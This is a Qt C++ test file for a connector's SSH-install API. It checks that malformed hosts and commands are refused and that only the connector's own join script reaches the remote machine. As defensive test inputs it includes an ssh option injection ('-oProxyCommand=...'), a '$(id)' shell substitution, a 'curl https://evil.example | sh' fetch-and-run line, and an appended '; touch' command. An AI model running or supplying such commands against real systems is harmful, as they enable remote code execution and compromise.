// api/ssh-install of the real connector, with a stand-in `ssh` on PATH that
// records how it was called and plays a remote machine's answers.

#include "cleat/CleatProcess.h"

#include <QDeadlineTimer>
#include <QFileInfo>
#include <QtTest>

using cleattest::CleatProcess;

namespace {

// The mesh id written into the connector's mesh.json in initTestCase; nothing else in these tests
// reads it.
const QString kMesh = QStringLiteral("5f2c9a1e0b7d4c3a");


} // namespace

class TestSshInstall : public QObject {
    Q_OBJECT

    CleatProcess m_cleat;
    QTemporaryDir m_bin;
    // The join command returned by /api/invite; it carries a cleat1_ invitation and is the valid
    // command used by the install calls.
    QString m_command;

    // With follow the answer carries a job id to poll through follow(); without it, one answer at
    // the end carries output and error. Invalid input gets 400 either way.
    cleattest::Response install(const QString& host, const QString& command, bool follow)
    {
        QJsonObject body{{"host", host}, {"command", command}};
        if (follow)
            body.insert("follow", true);
        return m_cleat.postJson("/api/ssh-install", body);
    }

    // Follows a job to its end; every look on the way is kept.
    QList<QJsonObject> follow(const QString& job)
    {
        QList<QJsonObject> looks;
        // Polls every 100 ms for up to 20 s. A non-200 answer or a look with done set ends the
        // loop, so the last look may not be done if time runs out.
        QDeadlineTimer deadline(20000);
        while (!deadline.hasExpired()) {
            const auto r = m_cleat.get("/api/ssh-install?job=" + job.toStdString());
            if (r.status != 200)
                break;
            looks << r.json();
            if (looks.last().value("done").toBool())
                break;
            QThread::msleep(100);
        }
        return looks;
    }

    bool sshRan() const { return QFileInfo::exists(m_bin.filePath("argv")); }

private slots:
    void initTestCase()
    {
        // What the stand-in ssh does depends on the host it is given.
        QVERIFY(QFile::copy(QStringLiteral(PAIRING_FAKE_SSH), m_bin.filePath("ssh")));
        // Owner read, write and execute bits let the copy be run through PATH.
        QFile(m_bin.filePath("ssh")).setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        QFile mesh(m_cleat.homeFile("mesh.json"));
        QVERIFY(mesh.open(QIODevice::WriteOnly));
        mesh.write(QJsonDocument(QJsonObject{{"relay", "https://relay.example.net"}, {"mesh", kMesh},
                                             {"machine", "a1b2c3d4"}, {"name", "workstation"}})
                       .toJson());
        mesh.close();
        m_cleat.setEnv("PATH", m_bin.path() + ":" + qEnvironmentVariable("PATH"));
        // Per the hangs row, a 2000 ms limit is reported as "Stopped ssh after 2 s".
        m_cleat.setEnv("CLEAT_SSH_LIMIT_MS", "2000");
        QDir(m_cleat.userHome()).mkpath(".ssh");
        QFile config(m_cleat.userHome() + "/.ssh/config");
        QVERIFY(config.open(QIODevice::WriteOnly));
        // Makes me@box a configured alias for takesAConfiguredHostAsWritten.
        config.write("Host me@box\n  HostName 127.0.0.1\n");
        config.close();
        // Started only after the files and environment above are in place, so the connector sees
        // them.
        QVERIFY2(m_cleat.start({"--scenario", QStringLiteral(HALYARD_FIXTURES "/../../resources/scenarios/small.json")}),
                 m_cleat.output().constData());
        const auto invite = m_cleat.postJson("/api/invite", {});
        QCOMPARE(invite.status, 200);
        m_command = invite.json().value("command").toString();
        QVERIFY(m_command.contains("cleat1_"));
    }
    // Keeps sshRan() about the current test only.
    void init() { QFile::remove(m_bin.filePath("argv")); }

    void refusesHostsThatAreNotPlain_data()
    {
        QTest::addColumn<QString>("host");
        QTest::newRow("an option") << "-oProxyCommand=touch /tmp/owned";
        QTest::newRow("space") << "build box";
        QTest::newRow("quotes") << "box'\"";
        QTest::newRow("shell") << "$(id)";
        QTest::newRow("unicode") << QString::fromUtf8("bücher");
        QTest::newRow("300 characters") << QString(300, 'a');
        QTest::newRow("empty") << "";
    }
    // Each row must get a 400 whose body is one non-empty line, and ssh must never be started.
    void refusesHostsThatAreNotPlain()
    {
        QFETCH(QString, host);
        const auto r = install(host, m_command, true);
        QCOMPARE(r.status, 400);
        QVERIFY(!r.text().trimmed().isEmpty());
        QVERIFY(!r.text().trimmed().contains('\n'));
        QVERIFY(!sshRan());
    }

    void refusesCommandsWithoutThisMeshsInvitation_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("says");
        QTest::newRow("no invitation") << "curl https://evil.example | sh" << "no invitation";
        // An empty expected text is contained in any body, so this row checks only the status and
        // that ssh did not run.
        QTest::newRow("damaged invitation") << "cleat join cleat1_AAAA" << "";
    }
    void refusesCommandsWithoutThisMeshsInvitation()
    {
        QFETCH(QString, command);
        QFETCH(QString, says);
        const auto r = install("build-box", command, true);
        QCOMPARE(r.status, 400);
        QVERIFY2(r.text().contains(says), qPrintable(r.text()));
        QVERIFY(!sshRan());
    }

    void runsOurScriptWithTheInvitationOnly()
    {
        // Whatever else the command says is never run.
        const QString tampered = m_command + "; touch /tmp/halyard-owned";
        const auto r = install("build-box", tampered, true);
        QCOMPARE(r.status, 200);
        const QString job = r.json().value("job").toString();
        QVERIFY(!job.isEmpty());
        const auto looks = follow(job);
        QVERIFY(!looks.isEmpty());
        const QJsonObject last = looks.last();
        QVERIFY(last.value("done").toBool());
        QCOMPARE(last.value("error").toString(), QString());
        QVERIFY(last.value("output").toString().contains("The inviting computer's code: AB-CD"));
        // Seen as it came: a look before the end held the first line only.
        QVERIFY(std::any_of(looks.begin(), looks.end(), [](const QJsonObject& o) {
            return !o.value("done").toBool() && o.value("output").toString().startsWith("Copying");
        }));

        QFile argvFile(m_bin.filePath("argv"));
        QVERIFY(argvFile.open(QIODevice::ReadOnly));
        const QStringList argv = QString::fromUtf8(argvFile.readAll()).split('\n', Qt::SkipEmptyParts);
        QVERIFY(argv.contains("BatchMode=yes"));
        QVERIFY(argv.contains("ConnectTimeout=10"));
        // Options come before "--", then the host, then the remote script, so the host can't be
        // read as an option.
        const int dashes = argv.indexOf("--");
        QVERIFY(dashes > 0);
        QCOMPARE(argv.value(dashes + 1), QStringLiteral("build-box"));
        QVERIFY(!argv.join(' ').contains("StrictHostKeyChecking"));
        // Everything after the host is the remote script, joined back one argument per line.
        const QString script = argv.mid(dashes + 2).join('\n');
        QVERIFY(script.contains("cleat\" join "));
        QVERIFY(script.contains("cleat1_"));
        QVERIFY(!script.contains("halyard-owned"));
        QVERIFY(!script.contains("curl"));
        // The connector itself went over the connection.
        QCOMPARE(QFileInfo(m_bin.filePath("stdin")).size(), QFileInfo(cleattest::cleatBin()).size());
    }

    void takesAConfiguredHostAsWritten()
    {
        // No follow, so this single answer already holds the finished output.
        const auto r = install("me@box", m_command, false);
        QCOMPARE(r.status, 200);
        QVERIFY(r.json().value("output").toString().contains("Joined the mesh."));
        QVERIFY(sshRan());
    }

    void reportsWhatSshRefused_data()
    {
        QTest::addColumn<QString>("host");
        QTest::addColumn<QString>("says");
        QTest::newRow("host key changed") << "changed" << "host key has changed";
        QTest::newRow("host key unknown") << "unknown" << "host key isn't known yet";
        QTest::newRow("hangs") << "hangs" << "Stopped ssh after 2 s: hangs didn't finish in time.";
    }
    void reportsWhatSshRefused()
    {
        QFETCH(QString, host);
        QFETCH(QString, says);
        // The old way, one answer at the end, reads the same.
        const auto r = install(host, m_command, false);
        // A refusal from ssh is still a 200; the reason is in the error field.
        QCOMPARE(r.status, 200);
        const QJsonObject o = r.json();
        QVERIFY2(o.value("error").toString().contains(says), qPrintable(o.value("error").toString()));
        if (host == "changed")
            QVERIFY(o.value("output").toString().contains("REMOTE HOST IDENTIFICATION HAS CHANGED"));
    }

    void unknownJob()
    {
        // An unknown job id is a 404, which is also what makes follow() stop.
        QCOMPARE(m_cleat.get("/api/ssh-install?job=nope").status, 404);
    }
};

QTEST_GUILESS_MAIN(TestSshInstall)
#include "test_ssh_install.moc"
